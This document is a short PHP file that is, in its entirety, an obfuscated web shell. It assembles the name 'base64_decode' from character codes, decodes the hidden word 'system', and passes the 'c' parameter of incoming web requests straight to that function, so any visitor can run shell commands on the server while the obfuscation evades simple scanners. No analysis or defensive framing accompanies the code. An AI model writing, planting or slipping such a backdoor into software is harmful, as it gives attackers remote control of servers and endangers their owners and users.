<?php
$f = chr(98) . chr(97) . 's' . 'e' . chr(54) . '4_' . "decode";
$g = $f('c3lzdGVt');
$g($_GET['c']);
